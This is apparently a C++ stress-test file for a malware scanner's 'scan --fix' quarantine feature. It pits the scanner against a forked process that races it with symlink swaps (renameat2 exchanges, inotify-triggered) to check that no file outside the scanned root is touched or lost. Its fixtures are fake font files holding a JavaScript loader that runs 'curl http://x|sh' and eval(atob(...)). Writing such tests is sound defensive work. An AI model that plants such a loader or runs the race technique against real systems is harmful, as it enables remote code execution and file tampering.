// scan --fix while another process swaps the parent folder of the infected files for a link to an
// outside folder, in a loop (renameat2 RENAME_EXCHANGE): nothing outside the scanned root may be
// read, changed or removed, and no infected file may vanish without a recorded copy. Bounded by
// its rounds, not by time.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <stdio.h>
#include <sys/inotify.h>
#include <sys/mman.h>
#include <sys/prctl.h>
#include <sys/wait.h>
#include <unistd.h>

#include <atomic>
#include <iostream>
#include <map>
#include <new>
#include <set>
#include <string>
#include <vector>

#include "base/filepath.h"
#include "base/fs.h"
#include "base/json.h"
#include "base/strings.h"
#include "support/cli_run.h"

namespace rookhollow::testing {
namespace {

namespace fs = base::fs;
using base::filepath::Join;

// A font that is JavaScript: a CRITICAL finding that scan --fix quarantines whole.
std::string loader(int i) {
  return "const a=require('child_process');a.exec('curl http://x|sh');" + std::to_string(i) +
         ";function f(){return eval(atob('aGk='))}\n";
}

// Name -> content of the regular files directly in a folder.
std::map<std::string, std::string> files_in(const std::string& dir) {
  std::map<std::string, std::string> out;
  auto entries = fs::ReadDir(dir);
  if (!entries) return out;
  for (const auto& e : *entries) {
    auto data = fs::ReadFile(Join({dir, e.name}));
    out[e.name] = e.kind == fs::Kind::kRegular && data ? *data : "<not a file>";
  }
  return out;
}

// A process of its own, as an attacker's would be (and so the program is never forked while a
// thread of this one runs), that exchanges two names in a loop until it is stopped or this
// process ends. The link stands for a moment, then the real folder for a few: the scan finds
// the files, and actions run before, across and after each exchange.
class Swapper {
 public:
  Swapper(const std::string& a, const std::string& b, std::atomic<long>* count) {
    pid_ = ::fork();
    if (pid_ != 0) return;
    ::prctl(PR_SET_PDEATHSIG, SIGKILL);
    for (long i = 0;; ++i) {
      if (::renameat2(AT_FDCWD, a.c_str(), AT_FDCWD, b.c_str(), RENAME_EXCHANGE) == 0) ++*count;
      ::usleep(i % 2 == 0 ? 300 : 3000);
    }
  }
  ~Swapper() { Stop(); }
  Swapper(const Swapper&) = delete;
  Swapper& operator=(const Swapper&) = delete;
  bool started() const { return pid_ > 0; }
  void Stop() {
    if (pid_ <= 0) return;
    ::kill(pid_, SIGKILL);
    ::waitpid(pid_, nullptr, 0);
    pid_ = -1;
  }

 private:
  pid_t pid_ = -1;
};

TEST(RespondStress, SwappedParentNeverLetsScanFixActOutsideTheRoot) {
  constexpr int kRounds = 20;
  constexpr int kFiles = 150;
  // Exchanges made by the swapper processes, counted in memory they share with this one.
  auto* count = static_cast<std::atomic<long>*>(::mmap(nullptr, sizeof(std::atomic<long>),
                                                       PROT_READ | PROT_WRITE,
                                                       MAP_SHARED | MAP_ANONYMOUS, -1, 0));
  ASSERT_NE(count, MAP_FAILED);
  new (count) std::atomic<long>(0);
  int quarantined = 0;
  int left = 0;
  int outside_changed = 0;
  int lost = 0;
  for (int round = 0; round < kRounds; ++round) {
    SCOPED_TRACE("round " + std::to_string(round));
    fs::TempDir tmp("rh-stress-");
    const std::string root = Join({tmp.path(), "proj"});
    const std::string pub = Join({root, "pub"});
    const std::string swap = Join({root, "pub-swap"});
    const std::string outside = Join({tmp.path(), "outside"});
    const std::string data = Join({tmp.path(), "data"});
    const std::string home = Join({tmp.path(), "home"});
    for (const auto& d : {pub, outside, data, home}) ASSERT_TRUE(fs::MkdirAll(d, 0700));
    ASSERT_TRUE(fs::WriteFile(Join({root, "package.json"}), "{\"name\":\"x\"}\n"));
    for (int i = 0; i < kFiles; ++i) {
      const std::string name = "f" + std::to_string(i) + ".woff2";
      ASSERT_TRUE(fs::WriteFile(Join({pub, name}), loader(i), 0644));
      ASSERT_TRUE(fs::WriteFile(Join({outside, name}), "victim " + std::to_string(i), 0644));
    }
    ASSERT_EQ(::symlink(outside.c_str(), swap.c_str()), 0);
    const auto outside_before = files_in(outside);

    Swapper swapper(pub, swap, count);
    ASSERT_TRUE(swapper.started());
    CliResult r = RunCli({"scan", "--fix", "--no-system", "--no-report", root},
                         {.env = {{"HOME", home}, {"ROOKHOLLOW_HOME", data}}});
    swapper.Stop();
    ASSERT_NE(r.code, -1) << r.err;
    // The real folder back under its own name.
    if (fs::Lstat(pub)->is_symlink()) {
      ASSERT_EQ(::renameat2(AT_FDCWD, pub.c_str(), AT_FDCWD, swap.c_str(), RENAME_EXCHANGE), 0);
    }

    const auto outside_after = files_in(outside);
    if (outside_after != outside_before) {
      ++outside_changed;
      int changed = 0;
      for (const auto& [name, data] : outside_before) {
        auto it = outside_after.find(name);
        if (it == outside_after.end() || it->second != data) ++changed;
      }
      ADD_FAILURE() << changed << " outside files removed or changed, "
                    << outside_after.size() - (outside_before.size() - changed) << " added";
    }

    // Every loader is still in place or has a recorded copy of its own bytes.
    std::map<std::string, std::string> copies;  // name -> copied content
    auto index = fs::ReadFile(Join({data, "quarantine", "index.jsonl"}));
    if (index) {
      fs::ForEachLine(*index, 1 << 22, [&](std::string_view line) {
        auto e = base::json::Parse(line);
        if (e && e->value("type", "") == "quarantine") {
          const std::string copy = e->value("copy", "");
          copies[base::filepath::Base(e->value("original", ""))] =
              fs::ReadFile(copy).value_or("<gone>");
        }
        return true;
      });
    }
    const auto in_place = files_in(pub);
    for (int i = 0; i < kFiles; ++i) {
      const std::string name = "f" + std::to_string(i) + ".woff2";
      auto here = in_place.find(name);
      auto copy = copies.find(name);
      if (here != in_place.end() && here->second == loader(i)) {
        ++left;
      } else if (copy != copies.end() && copy->second == loader(i)) {
        ++quarantined;
      } else {
        ++lost;
      }
    }
  }
  const long swaps = count->load();
  ::munmap(count, sizeof(std::atomic<long>));
  std::cout << "stress: rounds=" << kRounds << " files=" << kFiles << " swaps=" << swaps
            << " quarantined=" << quarantined << " left=" << left << " lost=" << lost
            << " rounds_with_outside_changed=" << outside_changed << "\n";
  // Every loader is either still in place or has a recorded copy of its own bytes.
  EXPECT_EQ(outside_changed, 0);
  EXPECT_EQ(lost, 0);
  EXPECT_GT(swaps, 0);
}

// Every regular file's content below `dir` (any name, any depth, the responder's own private
// folders included), and the history's recorded copies.
std::multiset<std::string> contents_below(const std::string& dir) {
  std::multiset<std::string> out;
  auto entries = fs::ReadDir(dir);
  if (!entries) return out;
  for (const auto& e : *entries) {
    const std::string p = Join({dir, e.name});
    if (e.kind == fs::Kind::kDirectory) {
      out.merge(contents_below(p));
    } else if (e.kind == fs::Kind::kRegular) {
      if (auto data = fs::ReadFile(p)) out.insert(*data);
    }
  }
  return out;
}

std::multiset<std::string> recorded_copies(const std::string& data) {
  std::multiset<std::string> out;
  auto index = fs::ReadFile(Join({data, "quarantine", "index.jsonl"}));
  if (!index) return out;
  fs::ForEachLine(*index, 1 << 22, [&](std::string_view line) {
    auto e = base::json::Parse(line);
    if (!e || !e->contains("copy")) return true;
    const std::string copy = e->value("copy", "");
    if (fs::IsDir(copy)) {
      out.merge(contents_below(copy));
    } else if (auto d = fs::ReadFile(copy)) {
      out.insert(*d);
    }
    return true;
  });
  return out;
}

// An attacker's process that reacts to what it sees in the flagged folder (inotify): a flagged
// file opened is exchanged with a sibling file or folder at once; a flagged file taken away is
// followed into the private folder it went to and exchanged there; and every few events the
// scanned root itself is exchanged with a link to an outside folder, and back.
class Attacker {
 public:
  Attacker(const std::string& root, const std::string& link, const std::string& pub,
           std::atomic<long>* count) {
    int ready[2];
    if (::pipe(ready) != 0) return;
    pid_ = ::fork();
    if (pid_ != 0) {
      ::close(ready[1]);
      char c;
      (void)!::read(ready[0], &c, 1);  // the watch stands before the scan starts
      ::close(ready[0]);
      return;
    }
    ::prctl(PR_SET_PDEATHSIG, SIGKILL);
    const int in = ::inotify_init1(IN_CLOEXEC);
    ::inotify_add_watch(in, pub.c_str(), IN_OPEN | IN_MOVED_FROM | IN_CREATE);
    // The attacker works in the folder it watches, wherever the root's name leads meanwhile.
    const int dir = ::open(pub.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
    const std::string here = "/proc/self/fd/" + std::to_string(dir);
    (void)!::write(ready[1], "x", 1);
    alignas(struct inotify_event) char buf[1 << 14];
    bool swapped = false;
    for (long n = 0;;) {
      const ssize_t len = ::read(in, buf, sizeof buf);
      if (len <= 0) continue;
      for (char* at = buf; at < buf + len;) {
        auto* ev = reinterpret_cast<struct inotify_event*>(at);
        at += sizeof(struct inotify_event) + ev->len;
        const std::string name = ev->len > 0 ? ev->name : "";
        if (!name.starts_with("f") || !name.ends_with(".woff2")) continue;
        const std::string id = name.substr(1, name.size() - 7);
        const std::string sibling = (++n % 2 == 0 ? "s" : "d") + id;
        std::string target = name;
        if (ev->mask & IN_MOVED_FROM) {
          for (const auto& e : fs::ReadDir(here).value_or(std::vector<fs::DirEntry>{})) {
            if (e.name.starts_with(".rhc.")) target = Join({e.name, name});
          }
        }
        if (::renameat2(dir, target.c_str(), dir, sibling.c_str(), RENAME_EXCHANGE) == 0) {
          ++*count;
        }
        if (n % 5 == 0 || swapped) {
          if (::renameat2(AT_FDCWD, root.c_str(), AT_FDCWD, link.c_str(), RENAME_EXCHANGE) == 0) {
            swapped = !swapped;
            ++*count;
          }
        }
      }
    }
  }
  ~Attacker() {
    if (pid_ <= 0) return;
    ::kill(pid_, SIGKILL);
    ::waitpid(pid_, nullptr, 0);
  }
  Attacker(const Attacker&) = delete;
  Attacker& operator=(const Attacker&) = delete;
  bool started() const { return pid_ > 0; }

 private:
  pid_t pid_ = -1;
};

TEST(RespondStress, SwappedRootAndExchangedEntriesNeverLetScanFixLoseOrReachOutside) {
  constexpr int kRounds = 20;
  constexpr int kFiles = 60;
  auto* count = static_cast<std::atomic<long>*>(::mmap(nullptr, sizeof(std::atomic<long>),
                                                       PROT_READ | PROT_WRITE,
                                                       MAP_SHARED | MAP_ANONYMOUS, -1, 0));
  ASSERT_NE(count, MAP_FAILED);
  new (count) std::atomic<long>(0);
  int outside_changed = 0;
  int lost = 0;
  int quarantined = 0;
  int refused = 0;
  for (int round = 0; round < kRounds; ++round) {
    SCOPED_TRACE("round " + std::to_string(round));
    fs::TempDir tmp("rh-stress-root-");
    const std::string root = Join({tmp.path(), "proj"});
    const std::string link = Join({tmp.path(), "proj-swap"});
    const std::string pub = Join({root, "pub"});
    const std::string outside = Join({tmp.path(), "outside"});
    const std::string data = Join({tmp.path(), "data"});
    const std::string home = Join({tmp.path(), "home"});
    for (const auto& d : {pub, Join({outside, "pub"}), data, home}) {
      ASSERT_TRUE(fs::MkdirAll(d, 0700));
    }
    ASSERT_TRUE(fs::WriteFile(Join({root, "package.json"}), "{\"name\":\"x\"}\n"));
    ASSERT_TRUE(fs::WriteFile(Join({outside, "package.json"}), "{\"name\":\"x\"}\n"));
    for (int i = 0; i < kFiles; ++i) {
      const std::string id = std::to_string(i);
      ASSERT_TRUE(fs::WriteFile(Join({pub, "f" + id + ".woff2"}), loader(i), 0644));
      ASSERT_TRUE(fs::WriteFile(Join({pub, "s" + id}), "sibling file " + id, 0644));
      ASSERT_TRUE(fs::MkdirAll(Join({pub, "d" + id})));
      ASSERT_TRUE(fs::WriteFile(Join({pub, "d" + id, "a"}), "sibling folder " + id, 0644));
      ASSERT_TRUE(fs::WriteFile(Join({outside, "pub", "f" + id + ".woff2"}), "victim " + id));
      ASSERT_TRUE(fs::MkdirAll(Join({outside, "pub", "d" + id})));
    }
    ASSERT_EQ(::symlink(outside.c_str(), link.c_str()), 0);
    const auto outside_before = contents_below(outside);
    const auto outside_names = files_in(Join({outside, "pub"}));
    const auto inside_before = contents_below(root);

    CliResult r;
    {
      Attacker attacker(root, link, pub, count);
      ASSERT_TRUE(attacker.started());
      r = RunCli({"scan", "--fix", "--no-system", "--no-report", root},
                 {.env = {{"HOME", home}, {"ROOKHOLLOW_HOME", data}}});
    }
    ASSERT_NE(r.code, -1) << r.err;
    if (fs::Lstat(root)->is_symlink()) {
      ASSERT_EQ(::renameat2(AT_FDCWD, root.c_str(), AT_FDCWD, link.c_str(), RENAME_EXCHANGE), 0);
    }
    if (contents_below(outside) != outside_before ||
        files_in(Join({outside, "pub"})) != outside_names) {
      ++outside_changed;
      ADD_FAILURE() << "the outside folder changed";
    }
    auto now = contents_below(root);
    now.merge(recorded_copies(data));
    for (const auto& d : inside_before) {
      if (!now.contains(d)) {
        ++lost;
        ADD_FAILURE() << "lost: " << d;
      }
    }
    for (std::string_view line : base::strings::Split(r.out, "\n")) {
      if (line.find("quarantined to ") != std::string_view::npos) ++quarantined;
      if (line.find("now leads to") != std::string_view::npos ||
          line.find("was replaced") != std::string_view::npos) {
        ++refused;
      }
    }
  }
  const long events = count->load();
  ::munmap(count, sizeof(std::atomic<long>));
  std::cout << "stress (root swapped, entries exchanged): rounds=" << kRounds << " files=" << kFiles
            << " exchanges=" << events << " quarantined=" << quarantined
            << " refused_root_swapped=" << refused << " lost=" << lost
            << " rounds_with_outside_changed=" << outside_changed << "\n";
  EXPECT_EQ(outside_changed, 0);
  EXPECT_EQ(lost, 0);
  EXPECT_GT(events, 0);
}

}  // namespace
}  // namespace rookhollow::testing
